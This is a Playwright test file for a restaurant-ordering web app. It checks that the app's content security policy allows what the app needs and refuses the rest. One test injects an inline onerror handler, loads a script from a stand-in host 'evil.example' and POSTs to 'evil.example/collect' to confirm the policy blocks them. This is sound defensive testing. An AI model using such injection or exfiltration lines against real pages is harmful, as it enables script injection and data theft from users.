import { AUTH, SERVICES, expect, openApp, test } from './fixtures';
import { RestaurantCategoryChoicePageObject } from './pages/restaurant-category-choice';
import { TabsPageObject } from './pages/tabs';

/*
 * The built page carries its environment's content security policy. Every browser test fails on anything the policy
 * refuses (see fixtures.ts); here, the policy itself: what it allows for the `local` build, that the builder's own
 * inline handler still runs under it, and that it does refuse what it must.
 */

function directivesOf(policy: string | null): Record<string, string[]> {
  return Object.fromEntries(
    (policy ?? '')
      .split(';')
      .map((directive) => directive.trim().split(/\s+/))
      .filter(([name]) => name)
      .map(([name = '', ...sources]) => [name, sources]),
  );
}

/** What a card of the home screen looks like the moment it is put in the page, before the frame that first shows it. */
interface FirstLook {
  borderRadius: string;
  boxShadow: string;
  stylesheetMedia: string[];
  inlineHandlers: string[];
}

/**
 * Runs in the page before its own scripts: notes the first look of the home's "RESTAURANTS" card, and every inline
 * event handler the page carries by then.
 */
function noteTheCardsFirstLook(): void {
  const note = (card: Element): void => {
    const style = getComputedStyle(card);
    const look: FirstLook = {
      borderRadius: style.borderRadius,
      boxShadow: style.boxShadow,
      stylesheetMedia: [...document.querySelectorAll<HTMLLinkElement>('link[rel="stylesheet"]')].map(
        (link) => link.media,
      ),
      inlineHandlers: [...document.querySelectorAll('*')].flatMap((element) =>
        [...element.attributes]
          .filter((attribute) => /^on/i.test(attribute.name))
          .map((a) => `${element.localName} ${a.name}`),
      ),
    };
    (window as unknown as Record<string, unknown>)['__cardFirstLook'] = look;
  };
  const watcher = new MutationObserver(() => {
    const card = document.querySelector('page-restaurant-category-choice .card.category');
    if (card) {
      watcher.disconnect();
      note(card);
    }
  });
  watcher.observe(document, { childList: true, subtree: true });
}

test.describe('content security policy', () => {
  test('the app opens under the local build’s policy, its stylesheet loaded without an inline handler', async ({
    page,
  }) => {
    await openApp(page);
    const policy = directivesOf(
      await page.locator('head meta[http-equiv="Content-Security-Policy"]').getAttribute('content'),
    );
    expect(policy['script-src']?.[0]).toBe("'self'");
    expect(policy['script-src']).not.toContain("'unsafe-inline'");
    expect(policy['script-src']).not.toContain("'unsafe-eval'");
    expect(policy['connect-src']).toEqual(["'self'", SERVICES, AUTH, 'https://www.google-analytics.com']);
    expect(policy['img-src']).toEqual(["'self'", SERVICES]);
    expect(policy).toMatchObject({
      'default-src': ["'self'"],
      'style-src': ["'self'", "'unsafe-inline'"],
      'worker-src': ["'self'"],
      'manifest-src': ["'self'"],
      'object-src': ["'none'"],
      'base-uri': ["'self'"],
      'form-action': ["'none'"],
    });
    expect(policy['script-src']).not.toContain("'unsafe-hashes'");
    // The stylesheet is loaded as such: no deferred copy switched on by an inline `onload`, which no policy could
    // allow on an iOS older than 15.4.
    const stylesheet = page.locator('head link[rel="stylesheet"][href^="styles-"]');
    await expect(stylesheet).toHaveCount(1);
    expect(await stylesheet.evaluate((link: HTMLLinkElement) => [link.media, link.getAttribute('onload')])).toEqual([
      '',
      null,
    ]);

    const home = new RestaurantCategoryChoicePageObject(page);
    await home.expectCatalogueShown();
    await expect(home.card('RESTAURANTS')).toBeVisible();
    await expect(home.card('FAST FOOD')).toBeVisible();
    const tabs = new TabsPageObject(page);
    await tabs.open('Commandes');
    await tabs.expectActiveTitle('Mes commandes');
    await tabs.open('Mes messages');
    await tabs.open('Mon compte');
    await expect(tabs.activeScreen().getByRole('checkbox', { name: 'Enregistrer mes identifiants' })).toBeVisible();
  });

  test('the home’s first paint is styled in a WebView that does not know unsafe-hashes (iOS before 15.4)', async ({
    page,
  }) => {
    // Such a WebView ignores the keyword it does not know: a handler allowed by its hash alone would not run.
    await page.route(
      (url) => url.pathname === '/' || url.pathname === '/index.html',
      async (route) => {
        const response = await route.fetch();
        const body = (await response.text()).replace(/'unsafe-hashes'\s*/g, '');
        await route.fulfill({ response, body });
      },
    );
    await page.addInitScript(noteTheCardsFirstLook);
    await openApp(page);
    const home = new RestaurantCategoryChoicePageObject(page);
    await expect(home.card('RESTAURANTS')).toBeVisible();
    await expect(home.card('RESTAURANTS')).toContainText('RESTAURANTS');
    const look = await page.evaluate(
      () => (window as unknown as Record<string, FirstLook | undefined>)['__cardFirstLook'],
    );
    // The app's stylesheet draws a card with rounded corners and a shadow; unstyled, it is a bare box.
    expect(look).toEqual({
      borderRadius: '4px',
      boxShadow: expect.stringMatching(/rgba\(0, 0, 0, 0\.2\)/),
      stylesheetMedia: [''],
      inlineHandlers: [],
    });
    expect(await home.card('RESTAURANTS').evaluate((card) => getComputedStyle(card).borderRadius)).toBe('4px');
  });

  test('refuses an injected handler, a foreign script and a call to a foreign server', async ({
    page,
    cspViolations,
  }) => {
    const reached: string[] = [];
    // Were the policy missing, the script would arrive and run: only the policy can keep the flags unset.
    await page.route(/evil\.example/, async (route) => {
      reached.push(route.request().url());
      await route.fulfill({ contentType: 'text/javascript', body: 'window.__foreignScriptRan = true;' });
    });
    await openApp(page);
    await expect(page.getByText('Restaurants', { exact: true }).first()).toBeVisible();

    const outcome = await page.evaluate(async () => {
      const flags = window as unknown as Record<string, unknown>;
      const box = document.createElement('div');
      box.innerHTML = '<img src="assets/images/absente.png" alt="" onerror="window.__handlerRan = true">';
      document.body.append(box);
      const script = document.createElement('script');
      script.src = 'https://evil.example/x.js';
      const scriptOutcome = new Promise<string>((settle) => {
        script.onload = () => settle('loaded');
        script.onerror = () => settle('refused');
      });
      document.head.append(script);
      let call = 'answered';
      try {
        await fetch('https://evil.example/collect', { method: 'POST', body: 'v=1' });
      } catch {
        call = 'refused';
      }
      return { script: await scriptOutcome, call, foreignScriptRan: flags['__foreignScriptRan'] === true };
    });
    expect(outcome).toEqual({ script: 'refused', call: 'refused', foreignScriptRan: false });
    await expect.poll(() => cspViolations.join('\n')).toMatch(/inline event handler/);
    expect(cspViolations.join('\n')).toContain('https://evil.example/x.js');
    expect(cspViolations.join('\n')).toContain('https://evil.example/collect');
    expect(await page.evaluate(() => (window as unknown as Record<string, unknown>)['__handlerRan'])).toBeUndefined();
    expect(reached).toEqual([]);
    // Refused on purpose: checked above, so the fixture's own check starts clean.
    cspViolations.splice(0);
  });
});
